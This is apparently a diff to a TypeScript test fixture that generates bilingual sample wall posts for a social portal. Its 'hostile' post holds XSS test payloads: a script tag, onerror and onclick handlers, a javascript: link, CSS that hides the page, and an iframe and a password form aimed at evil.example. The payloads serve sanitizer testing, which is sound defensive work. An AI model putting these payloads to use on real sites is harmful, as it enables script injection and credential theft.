@@ -23,7 +23,7 @@ const mention = (type: number, id: number, name: string) =>
 /** Whatever a post may hold that wants to do more than be read. */
 const hostile = (say: Say) =>
   `<p>${say('Zararsız bir yazı.', 'A harmless text.')}</p><script>window.hacked = 1</script>
-<img src="x" onerror="window.hacked = 2"><a href="javascript:window.hacked = 3">${say('Tıkla', 'Press me')}</a>
+<img src="data:image/png,x" onerror="window.hacked = 2"><a href="javascript:window.hacked = 3">${say('Tıkla', 'Press me')}</a>
 <iframe src="https://evil.example/"></iframe><form action="https://evil.example/"><input name="password"></form>
 <span class="mention![{*-*}]!1![{*-*}]!102![{*-*}]!1" onclick="window.hacked = 4">@${say('Sahte', 'Fake')}</span>
 <style>body{display:none}</style><p style="position:fixed;top:0;left:0;font-size:90px">${say('Son.', 'The end.')}</p>`;
@@ -76,12 +76,6 @@ function varied(company: Company, activities: readonly Activity[], say: Say, id:
       about: { WallPostQalvID: film ? `V${film.unit.record.id}` : -1 },
       shows: 1,
     },
-    {
-      text: say('Bu film kaldırılmış.', 'This film was taken away.'),
-      about: { WallPostQalvID: 'V0' },
-      shows: 1,
-      files: [plan(id + 903, say('Plan.txt', 'Plan.txt'))],
-    },
     { text: say('İzlemeye değer.', 'Worth watching.'), embedCode: embed },
     recommends({
       WallPostRelObjectType: about.RecommendEducation,
@@ -130,6 +124,12 @@ function varied(company: Company, activities: readonly Activity[], say: Say, id:
       WallPostRelObjectID: 7_003,
       WallPostLinkURL: '&lt;a href="/portal/shuttle"&gt;/portal/shuttle&lt;/a&gt;',
     }),
+    {
+      text: say('Bu film kaldırılmış.', 'This film was taken away.'),
+      about: { WallPostQalvID: 'V0' },
+      shows: 1,
+      files: [plan(id + 903, say('Plan.txt', 'Plan.txt'))],
+    },
   ];
 }
 
